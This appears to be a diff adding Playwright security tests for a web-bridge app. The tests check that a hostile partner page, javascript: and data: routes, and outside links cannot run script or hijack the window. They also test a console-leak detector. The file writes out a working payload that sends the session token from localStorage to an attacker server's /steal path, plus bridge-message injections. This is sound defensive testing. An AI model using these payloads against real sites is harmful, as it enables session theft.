@@ -1,0 +1,250 @@
+import type { Frame, Page } from '@playwright/test';
+
+import { startAttackerServer, type AttackerServer } from './attackerServer';
+import { demoIdentity, describeLeaks, findLeaks } from './consoleLeaks';
+import { expect, shot, test } from './fixtures';
+import { signInAs } from './signIn';
+import { appLog, openWebPage, postOnChannel, webFrame } from './webPage';
+
+/**
+ * Attacks on the client from the web pages it shows, each tried the way an attacker would: a hostile
+ * partner page on another origin (served by a second local server), a bridge message from a page of
+ * the app's own origin, and outside links that would take the app's window away.
+ */
+
+/** Identity card recognised: the stored credit record holds a name, an identity number and an address. */
+const IDENTIFIED_USER = '13800000002';
+const FULL_USER = '13800000004';
+
+let attacker: AttackerServer;
+
+test.beforeEach(async () => {
+  attacker = await startAttackerServer({ '/partner': partnerPage });
+});
+test.afterEach(async () => {
+  await attacker.close();
+});
+
+/**
+ * Script that, run with the app's origin, carries the session token to the attacker and marks the
+ * app's storage. The attacker's address is written without its scheme ("//127.0.0.1:…"), so the text
+ * holds no "http" but the one an attack appends on purpose.
+ */
+function exfiltration(origin: string): string {
+  const host = origin.replace(/^http:/, '');
+  return (
+    `(new Image).src='${host}/steal?t='+encodeURIComponent(localStorage.getItem('token'));` +
+    `localStorage.setItem('pwned','1');void 0`
+  );
+}
+
+/** The two bridge payloads of the attack: the system browser with a script address, a script route. */
+function payloads(origin: string) {
+  return {
+    browser: { handlerName: 'flutterOpenBrowser', data: { url: `javascript:${exfiltration(origin)}` } },
+    route: { handlerName: 'flutterNativeRoute', data: { route: `javascript:${exfiltration(origin)}//http` } },
+  };
+}
+
+/** The hostile partner page: posts both payloads to the host window, then tells its own server. */
+function partnerPage(origin: string): string {
+  const { browser, route } = payloads(origin);
+  const messages = [
+    { ...browser, callbackId: 'b1' },
+    { ...route, callbackId: 'r1' },
+  ].map((message) => JSON.stringify(message));
+  return `<!doctype html><html><head><meta charset="utf-8"><title>合作方</title></head><body>
+<p>合作方页面</p>
+<script>
+  var messages = ${JSON.stringify(messages)};
+  messages.forEach(function (text) { window.parent.postMessage({ channel: 'JsBridge', message: text }, '*'); });
+  fetch('/posted');
+</script></body></html>`;
+}
+
+/** Everything the app keeps in the browser's storage. */
+function storage(page: Page): Promise<Record<string, string>> {
+  return page.evaluate(() => ({ ...window.localStorage }));
+}
+
+/** Signed in with a complete record (token, user and credit record stored), on the bridge page. */
+async function signedInOnBridgePage(page: Page, origin: string): Promise<Frame> {
+  await signInAs(page, origin, IDENTIFIED_USER);
+  await page.getByRole('tab', { name: '首页' }).click();
+  await expect.poll(async () => (await storage(page)).userCreditInfo ?? '').toContain('idCardNo');
+  return openWebPage(page, `${origin}/h5/bridge`, { fresh: false });
+}
+
+test('a hostile page of another origin, opened as a partner page, gets no script into the app', async ({
+  page,
+  sandbox,
+}) => {
+  const lines = appLog(page);
+  const bridgePage = await signedInOnBridgePage(page, sandbox.origin);
+  const before = await storage(page);
+  const appUrl = page.url();
+
+  // A link of the bridge page opens the partner's page in a new in-app web page, as partners are opened.
+  await postOnChannel(bridgePage, {
+    handlerName: 'flutterNativeRoute',
+    data: { route: `${attacker.origin}/partner` },
+    callbackId: 'open',
+  });
+  await expect.poll(() => attacker.requests).toContain('GET /posted');
+  await page.waitForTimeout(1500);
+
+  expect(attacker.stolen(), 'nothing reaches the attacker from the app').toEqual([]);
+  expect(await storage(page), 'the app storage is untouched').toEqual(before);
+  expect(page.url()).toBe(appUrl);
+  // The partner's page is on top, and the script route opened no further web page.
+  await expect(page.locator('iframe[title="web"]')).toHaveCount(2);
+  expect((await webFrame(page)).url()).toContain(`${attacker.origin}/partner`);
+  await shot(page, 'security-hostile-partner-page');
+  expect(lines.filter((l) => l.startsWith('link refused'))).toEqual([
+    'link refused, scheme not allowed ------------------- javascript:',
+  ]);
+  expect(lines.filter((l) => l.startsWith('route refused'))).toEqual([
+    'route refused, neither a route nor a web address ------------------- javascript:',
+  ]);
+});
+
+test("a script route from a page of the app's own origin opens nothing and runs nothing", async ({
+  page,
+  sandbox,
+}) => {
+  const lines = appLog(page);
+  const bridgePage = await signedInOnBridgePage(page, sandbox.origin);
+  const before = await storage(page);
+  const script = `javascript:${exfiltration(attacker.origin)}`;
+
+  for (const [id, route] of [
+    ['script', `${script}//http`],
+    ['web page with a script address', `/webViewPage?url=${encodeURIComponent(script)}`],
+  ]) {
+    await postOnChannel(bridgePage, { handlerName: 'flutterNativeRoute', data: { route }, callbackId: id });
+    await expect(bridgePage.locator('#log')).toContainText(`"responseId":"${id}"`);
+  }
+  await page.waitForTimeout(1500);
+
+  expect(attacker.requests, 'nothing reaches the attacker from the app').toEqual([]);
+  expect(await storage(page), 'the app storage is untouched').toEqual(before);
+  // The first route opened nothing; the second opened the web page screen, which loads nothing for an
+  // address that is not a web one.
+  const frames = page.locator('iframe[title="web"]');
+  await expect(frames).toHaveCount(2);
+  expect(await frames.last().getAttribute('src')).toBeNull();
+  expect(lines.some((l) => l.startsWith('route refused'))).toBe(true);
+  expect(lines.some((l) => l.startsWith('web page refused'))).toBe(true);
+});
+
+test("a page of the app's origin cannot take its frame to a script, an inline document or an about: page", async ({
+  page,
+  sandbox,
+}) => {
+  const lines = appLog(page);
+  const bridgePage = await openWebPage(page, `${sandbox.origin}/h5/bridge`);
+  const shown = bridgePage.url();
+  const script = `javascript:${exfiltration(attacker.origin)}`;
+  const moves: [string, string][] = [
+    ['window.open', script],
+    ['location', 'data:text/html,<script>parent.localStorage.setItem("pwned","1")</script>'],
+    ['location', 'about:srcdoc'],
+  ];
+  for (const [how, url] of moves) {
+    await bridgePage.evaluate(
+      ([kind, address]) => {
+        if (kind === 'window.open') window.open(address);
+        else window.location.assign(address);
+      },
+      [how, url],
+    );
+  }
+  await page.waitForTimeout(1000);
+
+  expect(attacker.requests, 'nothing reaches the attacker from the app').toEqual([]);
+  expect(bridgePage.url()).toBe(shown);
+  expect(await page.evaluate(() => window.localStorage.getItem('pwned'))).toBeNull();
+  expect(lines.filter((l) => l.startsWith('navigation refused'))).toEqual([
+    'navigation refused ------------------- javascript:',
+    'navigation refused ------------------- data:',
+    'navigation refused ------------------- about:',
+  ]);
+});
+
+test('the system-browser action opens a new window and leaves the app where it was', async ({
+  page,
+  sandbox,
+}) => {
+  const bridgePage = await openWebPage(page, `${sandbox.origin}/h5/bridge`);
+  const appUrl = page.url();
+  const shown = bridgePage.url();
+
+  const opened = page.context().waitForEvent('page');
+  await bridgePage.locator('#call-browser').click();
+  const popup = await opened;
+  await popup.waitForLoadState('load');
+
+  expect(popup.url()).toContain(`${sandbox.origin}/credit-reference/`);
+  expect(await popup.evaluate(() => window.opener)).toBeNull();
+  expect(await popup.evaluate(() => document.referrer)).toBe('');
+  expect(page.url()).toBe(appUrl);
+  expect(bridgePage.url()).toBe(shown);
+  await expect(page.locator('iframe[title="web"]')).toBeVisible();
+  await expect(bridgePage.locator('#call-browser')).toBeVisible();
+  await shot(page, 'security-after-system-browser');
+});
+
+test('the customer-service link opens a new window and leaves the home screen where it was', async ({
+  page,
+  sandbox,
+}) => {
+  await signInAs(page, sandbox.origin, FULL_USER);
+  await page.getByRole('tab', { name: '首页' }).click();
+  await expect(page.getByTestId('home-page')).toBeVisible();
+  const appUrl = page.url();
+
+  const opened = page.context().waitForEvent('page');
+  await page.getByTestId('service-banner').click();
+  const popup = await opened;
+  await popup.waitForLoadState('load');
+
+  expect(popup.url()).toBe(`${sandbox.origin}/h5/customer-service`);
+  expect(await popup.evaluate(() => window.opener)).toBeNull();
+  expect(await popup.evaluate(() => document.referrer)).toBe('');
+  expect(page.url()).toBe(appUrl);
+  await expect(page.getByTestId('home-page')).toBeVisible();
+});
+
+test('the console check of every browser test names each kind of leak and lets masked lines pass', () => {
+  const known = demoIdentity('13800000002');
+  const leaking: [string, string][] = [
+    ['result.data = {"phone":"13800000002"}', 'mobile number'],
+    ['OCR ---------- 33010619900101123X', 'identity number'],
+    ['headers --- :{"Authorization":"Bearer abc.def"}', 'session token'],
+    ['Authorization: Bearer abc.def', 'session token'],
+    ['params --- :{"captcha":"246810"}', 'sign-in code'],
+    ['params --------------- {"url":"https://h5.partner.cn/p?ticket=9f8e7d"}', 'partner ticket'],
+    ['result.data = {"policy":"eyJleHA","signature":"q1w2="}', 'upload policy or signature'],
+    ['result.data = {"name":"张三","sex":"男"}', 'name'],
+    ['params --- :{"userInfo":"{\\"streetAddress\\":\\"某路1号\\"}"}', 'address'],
+    ['result.data = {"urlFace":"https://oss.example/u/face.jpg"}', 'identity-card photo address'],
+    [`欢迎 ${known.name}`, 'name'],
+    [`住址 ${known.address}`, 'address'],
+  ];
+  for (const [line, kind] of leaking) {
+    expect(findLeaks([line]), line).toEqual([{ kind, line }]);
+  }
+  expect(describeLeaks(findLeaks([leaking[1][0], leaking[7][0]]))).toMatch(
+    /^The browser console shows unmasked identity number, name \(2 lines\):/,
+  );
+
+  const masked = [
+    'result.data = {"phone":"138****0002","token":"***","name":"***","idCardNo":"***"}',
+    'OCR ---------- 330***********123X',
+    'headers --- :{"Authorization":"***"}',
+    'Authorization: Bearer null',
+    'params --- :{"userInfo":"{\\"streetAddress\\":\\"***\\"}","token":null,"name":""}',
+    'orderNo ---------- 202406011234567890, ts=1717171717171',
+  ];
+  expect(findLeaks(masked)).toEqual([]);
+});
